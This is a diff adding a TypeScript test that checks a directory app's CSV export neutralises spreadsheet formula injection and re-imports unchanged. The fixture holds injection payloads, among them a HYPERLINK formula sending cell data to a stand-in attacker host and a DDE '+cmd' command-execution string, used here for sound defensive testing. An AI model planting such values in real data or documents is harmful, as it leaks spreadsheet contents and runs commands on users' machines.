@@ -2,9 +2,13 @@ import fs from 'node:fs';
 import os from 'node:os';
 import path from 'node:path';
 
+import { parse } from 'csv-parse/sync';
+
 import { importOrganisations, readImportFile } from '../src/moderation/csvImport';
 import { exportOrganisations } from '../src/moderation/csvExport';
 import { DecisionLog } from '../src/moderation/decisionLog';
+import { fieldTexts } from '../src/moderation/organisationFields';
+import { OrganisationRecords } from '../src/moderation/organisations';
 import { migrateModeration } from '../src/moderation/schema';
 import { generateOrganisations } from '../src/seedData';
 import { DirectoryStore } from '../src/store';
@@ -243,6 +247,52 @@ it('imports an export of the seeded directory again unchanged', () => {
     expect(withoutPhotos(other.orgList('all', 'All', '', 'http://h/uploads/'))).toEqual(
       withoutPhotos(store.orgList('all', 'All', '', 'http://h/uploads/')),
     );
+  } finally {
+    other.close();
+  }
+});
+
+it('exports no cell a spreadsheet would run as a formula, and imports the export unchanged', () => {
+  // Texts a member may register, or a moderator type, that a spreadsheet takes for formulas.
+  store.insertMany([
+    fixture({
+      orgName: '=HYPERLINK("http://evil.example/?"&A1,"Open")',
+      address1: '@SUM(1+1)',
+      address2: "'=begins with the mark itself",
+      description: '-2+3\nsecond line',
+      orgTiming: "''@twice",
+      city: "'plain",
+      state: "+cmd|' /C calc'!A0",
+      pincode: '=1',
+      phone1: '+91 11 2345 6789',
+      phone2: '-',
+      lat: -33.8688,
+      long: -151.2093,
+      services: ['=1+1', 'Plain Service'],
+    }),
+  ]);
+  const exported = exportOrganisations(store, 'csv');
+  const rows: string[][] = parse(exported, { from_line: 2 });
+  const cells = rows.flat();
+  const runnable = cells.filter(
+    (cell) => /^[=+\-@\t\r]/.test(cell) && !/^[+-]?\d+(\.\d+)?$/.test(cell),
+  );
+  expect(runnable).toEqual([]);
+  // Coordinates stay numbers.
+  expect(cells).toEqual(expect.arrayContaining(['-33.8688', '-151.2093']));
+
+  const other = new DirectoryStore(path.join(dir, 'other.db'));
+  try {
+    migrateModeration(other.db);
+    const report = importOrganisations(other, Buffer.from(exported), {
+      actor: 'tester',
+      source: 'export.csv',
+    });
+    expect(report).toMatchObject({ refused: [], imported: 1, committed: true });
+    const fields = (db: DirectoryStore) =>
+      [...new OrganisationRecords(db).listed()].map(fieldTexts);
+    expect(fields(other)).toEqual(fields(store));
+    expect(exportOrganisations(other, 'csv')).toBe(exported);
   } finally {
     other.close();
   }
